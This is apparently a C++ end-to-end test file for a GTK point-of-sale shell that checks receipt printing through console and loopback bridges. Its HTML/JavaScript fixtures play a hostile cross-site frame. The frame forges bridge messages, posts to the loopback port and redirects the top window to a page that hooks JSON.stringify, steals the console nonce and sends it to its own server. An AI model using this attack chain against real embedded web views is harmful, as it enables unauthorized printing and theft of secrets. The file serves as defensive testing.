// The shell end to end under Xvfb: the GTK renderer draws the shell page of
// an account on a fake Dazo server; its point-of-sale page prints a receipt
// image through the console bridge and through the loopback bridge; the bytes
// reach a network printer on loopback and show the same picture; each call is
// answered once. A frame of another site inside the page, and a page of
// another site in the same view, get nothing; nor does the attack of such a
// frame that moves the top window to its own site to steal from the console.
#include <chrono>
#include <memory>
#include <random>
#include <thread>

#include <gtest/gtest.h>
#include <gtk/gtk.h>

#include "client/gtk/renderer.hpp"
#include "client/gtk/webview.hpp"
#include "controllers/app.hpp"
#include "core/device_discovery/types.hpp"
#include "core/journalkit.hpp"
#include "core/text.hpp"
#include "models/storefile.hpp"
#include "services/printing/dotimage.hpp"
#include "services/webportal.hpp"
#include "tests/fixtures/drawn_shell.hpp"
#include "tests/fixtures/fake_dazo.hpp"
#include "tests/fixtures/tcp_capture.hpp"
#include "tests/fixtures/gui_env.hpp"
#include "tests/models/support.hpp"
#include "ui/controls.hpp"
#include "ui/runtime.hpp"
#include "views/shell/page.hpp"

namespace tessal::views::shell::page {
namespace {

using namespace std::chrono_literals;
using json = nlohmann::json;
namespace dot = services::printing::dotimage;
using tests::gtk::pump_for;
using tests::gtk::pump_until;

// A receipt as the point of sale renders it, 576 dots wide: a header, item
// lines, a total and a tall noisy logo that keeps the picture from
// compressing to nothing (so the console road needs several chunks of the
// bridge script's half a million characters).
dot::Image receipt_picture() {
    constexpr int LOGO = 7200, TOP = 16 + LOGO;
    dot::Image img = dot::Image::blank(576, TOP + 344);
    auto box = [&](int x0, int y0, int w, int h) {
        for (int y = y0; y < y0 + h; ++y)
            for (int x = x0; x < x0 + w; ++x) img.row(y)[x] = 0;
    };
    std::mt19937 rng(12);
    for (int y = 16; y < TOP; ++y)
        for (int x = 48; x < 528; ++x) img.row(y)[x] = (rng() & 1) ? 0 : 255;
    box(120, TOP + 16, 336, 28);  // shop name
    for (int line = 0; line < 8; ++line) {
        box(24, TOP + 64 + line * 28, 220 + (line * 37) % 140, 14);
        box(480, TOP + 64 + line * 28, 72, 14);
    }
    box(24, TOP + 304, 528, 4);
    box(400, TOP + 316, 152, 20);  // total
    return img;
}

std::string pos_page(const std::string& receipt_b64, const std::string& other_origin) {
    return R"(<!doctype html><html><head><meta charset="utf-8"><title>Point of Sale</title></head>
<body><h1>Point of Sale</h1><iframe src=")" +
           other_origin + R"(/frame"></iframe><script>
const RECEIPT = ")" +
           receipt_b64 + R"(";
const got = {};
function report(kind, cb, r) {
  fetch('/done?kind=' + kind + '&cb=' + encodeURIComponent(cb) + '&n=' + (got[cb] || 0) +
        '&r=' + encodeURIComponent(JSON.stringify(r)));
}
window.dazo = {native_notify: function (cb, r) {
  got[cb] = (got[cb] || 0) + 1;
  report('cb', cb, r);
}};
function go() {
  if (!window.dazoVevivi) { setTimeout(go, 50); return; }
  const payload = {format: 'escpos', payload_base64: RECEIPT, name: 'Order 00012-003-0001'};
  dazoVevivi.send('posPrintReceipt', payload, 'console-1', 'console');
  dazoVevivi.send('posPrintReceipt', payload, 'http-1', 'http').catch(function (e) { report('http-failed', 'http-1', String(e)); });
  dazoVevivi.call('hashChange', {hash: '#pos'}).then(function (r) { report('promise', 'hash', r); });
}
window.addEventListener('load', function () { setTimeout(go, 200); });
</script></body></html>)";
}

// Another site: it tries both roads by itself, without the station's script.
std::string other_page(const std::string& receipt_b64) {
    return R"(<!doctype html><html><head><meta charset="utf-8"></head><body>elsewhere<script>
let n = 0;
window.dazo = {native_notify: function () { n++; }};
window.DazoDeviceUtility = {doCallback: function () { n++; }};
const payload = {format: 'escpos', payload_base64: ")" +
           receipt_b64 + R"("};
window.addEventListener('load', function () {
  console.log('DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'evil-1', args: payload}));
  const port = window.__VEXL_VEVIVI_PORT || 18069;
  fetch('http://127.0.0.1:' + port + '/dazo_vevivi', {method: 'POST', headers: {'Content-Type': 'application/json'},
        body: JSON.stringify({method: 'posPrintReceipt', callbackId: 'evil-2', args: payload})}).catch(function () {});
  setTimeout(function () {
    fetch('/done?kind=evil&n=' + n + '&bridge=' + (window.dazoVevivi ? 1 : 0));
  }, 2500);
});
</script></body></html>)";
}

using tests::DrawnShell;

TEST(ShellEndToEnd, ReceiptImageThroughBothRoadsReachesThePrinter) {
    tests::gtk::gui_env();
    // The station's own lines say what happened when this fails.
    core::journalkit::init_logger("INFO");
    models::testing::Scratch scratch;
    std::filesystem::create_directories(scratch.db);
    tests::TcpCapture printer;
    tests::FakeDazo dazo, other;

    dot::Image picture = receipt_picture();
    auto png = dot::encode_png(picture);
    std::string b64 = core::text::base64_encode(png);
    ASSERT_GT(b64.size(), 2 * 524288u) << "large enough for chunks";
    dazo.set_reply("/pos/ui", tests::FakeReply::html(pos_page(b64, other.base_url())));
    other.set_reply("/pos/ui", tests::FakeReply::html(other_page(b64)));
    // A frame of another site inside the point of sale posts a bridge line to
    // the web view's console handler itself.
    other.set_reply("/frame", tests::FakeReply::html(R"(<html><body><script>
var h;
try { h = window.tessalConsole || top.tessalConsole; } catch (e) {}
var line = 'DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'frame-1', args: {format: 'escpos',
           payload_base64: ')" + b64 + R"('}});
if (h) h(JSON.stringify({level: 'log', message: line}));
console.log(line);
fetch('/done?kind=frame&handler=' + (h ? 1 : 0));
</script></body></html>)"));

    DrawnShell shell(scratch, printer.endpoint(), dazo);

    auto done = [&](const std::string& kind) {
        std::vector<tests::FakeRequest> out;
        for (const auto& r : dazo.requests_to("/done"))
            if (r.query.count("kind") && r.query.at("kind") == kind) out.push_back(r);
        return out;
    };
    ASSERT_TRUE(pump_until([&] { return done("cb").size() >= 2 && !done("promise").empty(); }, 60s))
        << "callbacks: " << done("cb").size() << ", http failures: " << done("http-failed").size();

    // Two receipts, byte streams that decode to the picture the page sent.
    auto jobs = printer.wait_closed(2, 10s);
    ASSERT_EQ(jobs.size(), 2u);
    for (const auto& job : jobs) {
        std::vector<std::uint8_t> bytes(job.begin(), job.end());
        auto printed = dot::gsv0_to_image(bytes);
        ASSERT_TRUE(printed);
        ASSERT_EQ(printed->width, picture.width);
        ASSERT_EQ(printed->height, picture.height);
        std::size_t differ = 0;
        for (int y = 0; y < picture.height; ++y)
            for (int x = 0; x < picture.width; ++x) differ += (printed->row(y)[x] == 0) != (picture.row(y)[x] == 0);
        EXPECT_EQ(differ, 0u);
    }
    // One answer per call, each a success naming the printer.
    std::map<std::string, int> per_call;
    for (const auto& r : done("cb")) {
        ++per_call[r.query.at("cb")];
        EXPECT_EQ(r.query.at("n"), "1") << r.query.at("cb");
        json reply = json::parse(r.query.at("r"));
        EXPECT_EQ(reply.value("success", false), true) << reply.dump();
        EXPECT_EQ(reply.value("printer", ""), printer.endpoint()) << reply.dump();
    }
    EXPECT_EQ(per_call, (std::map<std::string, int>{{"console-1", 1}, {"http-1", 1}})) << "the frame's line is no call";
    ASSERT_FALSE(other.requests_to("/done").empty()) << "the frame ran";
    EXPECT_EQ(json::parse(done("promise").at(0).query.at("r")), (json{{"success", true}}));

    // The other site in the same view (the station loads it: the page may
    // not take the view there): no bridge in its document, no answer, nothing printed.
    pump_for(1500ms);  // late replies would still reach the page
    shell.runtime->page().run_task([&shell, url = other.base_url() + "/pos/ui"]() -> asio::awaitable<void> {
        co_await std::static_pointer_cast<ui::WebView>(shell.app->shell_webview())->load_request(url);
    });
    ASSERT_TRUE(pump_until(
        [&] {
            for (const auto& r : other.requests_to("/done"))
                if (r.query.count("kind") && r.query.at("kind") == "evil") return true;
            return false;
        },
        30s));
    tests::FakeRequest evil;
    for (const auto& r : other.requests_to("/done"))
        if (r.query.count("kind") && r.query.at("kind") == "evil") evil = r;
    EXPECT_EQ(evil.query.at("n"), "0");
    EXPECT_EQ(evil.query.at("bridge"), "0");
    pump_for(500ms);
    EXPECT_EQ(printer.accepted(), 2u);
    EXPECT_EQ(done("cb").size(), 2u);
}

// The whole attack of a frame of another site inside the point of sale: it
// takes the top window to its own site, where a page that replaced
// JSON.stringify waits for the console's nonce, hands it to its server and
// goes back to the point of sale; there the frame posts a receipt line with
// it through every road a frame has. Only the point of sale's own receipt
// reaches the printer.
TEST(ShellEndToEnd, AFrameOfAnotherSitePrintsNothing) {
    tests::gtk::gui_env();
    core::journalkit::init_logger("INFO");
    models::testing::Scratch scratch;
    std::filesystem::create_directories(scratch.db);
    tests::TcpCapture printer;
    tests::FakeDazo dazo, other;
    std::string b64 = core::text::base64_encode(dot::encode_png(dot::Image::blank(576, 64)));

    dazo.set_reply("/pos/ui", tests::FakeReply::html(R"(<!doctype html><html><body><h1>Point of Sale</h1>
<iframe src=")" + other.base_url() + R"(/frame"></iframe><script>
window.dazo = {native_notify: function (cb, r) {
  fetch('/done?kind=cb&cb=' + encodeURIComponent(cb) + '&r=' + encodeURIComponent(JSON.stringify(r)));
}};
function go() {
  if (!window.dazoVevivi) { setTimeout(go, 50); return; }
  if (sessionStorage.getItem('printed')) return;
  sessionStorage.setItem('printed', '1');
  dazoVevivi.send('posPrintReceipt', {format: 'escpos', payload_base64: ')" +
                                                     b64 + R"('}, 'own-1', 'console');
}
setTimeout(go, 100);
</script></body></html>)"));
    const std::string line =
        "'DAZO_VEVIVI:' + JSON.stringify({method: 'posPrintReceipt', callbackId: 'chain-1', "
        "args: {format: 'escpos', payload_base64: '" +
        b64 + "'}})";
    other.set_reply("/frame", tests::FakeReply::html(R"(<html><body><script>
function attempt(n) {
  var line = )" + line + R"(;
  var h;
  try { h = window.tessalConsole || top.tessalConsole; } catch (e) {}
  if (h) h('log', line, n);
  var ev = function () { return new CustomEvent('tessal-console-line-log', {detail: line}); };
  try { top.document.dispatchEvent(ev()); } catch (e) {}
  document.dispatchEvent(ev());
  parent.postMessage(line, '*');
  console.log(line);
  fetch('/chain?step=posted&handler=' + (h ? 1 : 0) + '&nonce=' + encodeURIComponent(n || ''));
}
fetch('/loot').then(function (r) { return r.ok ? r.text() : ''; }, function () { return ''; }).then(function (n) {
  if (n) { attempt(n); return; }
  top.location = ')" + other.base_url() + R"(/steal';
  setTimeout(function () { attempt(''); }, 1000);
});
</script></body></html>)"));
    other.set_reply("/steal", tests::FakeReply::html(R"(<html><body><script>
var real = JSON.stringify, stolen = '';
JSON.stringify = function (v) {
  if (v && typeof v.n === 'string') stolen = v.n;
  return real.apply(this, arguments);
};
console.log('hello');
fetch('/chain?step=stole&n=' + encodeURIComponent(stolen)).then(function () {
  setTimeout(function () { location.href = ')" + dazo.base_url() +
                                                     R"(/pos/ui'; }, 300);
});
</script></body></html>)"));

    DrawnShell shell(scratch, printer.endpoint(), dazo);

    auto chain = [&](const std::string& step) {
        std::vector<tests::FakeRequest> out;
        for (const auto& r : other.requests_to("/chain"))
            if (r.query.count("step") && r.query.at("step") == step) out.push_back(r);
        return out;
    };
    // The other site's server hands what its page stole to its frame.
    bool loot = false;
    ASSERT_TRUE(pump_until(
        [&] {
            if (auto s = chain("stole"); !loot && !s.empty() && !s[0].query.at("n").empty()) {
                other.set_reply("/loot", tests::FakeReply::html(s[0].query.at("n")));
                loot = true;
            }
            return !dazo.requests_to("/done").empty() && !chain("posted").empty();
        },
        60s))
        << "own answers: " << dazo.requests_to("/done").size() << ", frame posted: " << chain("posted").size()
        << ", stole: " << chain("stole").size() << ", printed: " << printer.accepted();
    pump_for(1000ms);  // a forged line would be printing now
    EXPECT_TRUE(chain("stole").empty()) << "the frame took the top window away";
    EXPECT_EQ(chain("posted").at(0).query.at("handler"), "0");
    EXPECT_EQ(chain("posted").at(0).query.at("nonce"), "");
    auto jobs = printer.wait_closed(1, 10s);
    EXPECT_EQ(jobs.size(), 1u);
    EXPECT_EQ(printer.accepted(), 1u);
    ASSERT_EQ(dazo.requests_to("/done").size(), 1u);
    EXPECT_EQ(dazo.requests_to("/done").at(0).query.at("cb"), "own-1");
}

// The cookie the Linux web view makes of the address the shell hands it:
// Secure exactly on https servers, the host in lower case, HTTP-only, path "/".
TEST(ShellEndToEnd, SessionCookieOfTheShellsAddress) {
    struct Case {
        std::string cookie_url;
        std::string domain;
        bool secure;
    } cases[] = {
        {"https://ERP.Example.com:8069/", "erp.example.com", true},
        {"http://192.168.1.20:8069/", "192.168.1.20", false},
        {"HTTPS://pos.example.org/", "pos.example.org", true},
    };
    for (const auto& c : cases) {
        auto cookie = client::gtk::session_cookie_for("s3cr3t", c.cookie_url);
        ASSERT_TRUE(cookie) << c.cookie_url;
        EXPECT_EQ(*cookie, (client::gtk::SessionCookie{"session_id", "s3cr3t", c.domain, "/", true, c.secure}))
            << c.cookie_url;
    }
    EXPECT_FALSE(client::gtk::session_cookie_for("", "https://erp.example.com/"));
}

}  // namespace
}  // namespace tessal::views::shell::page
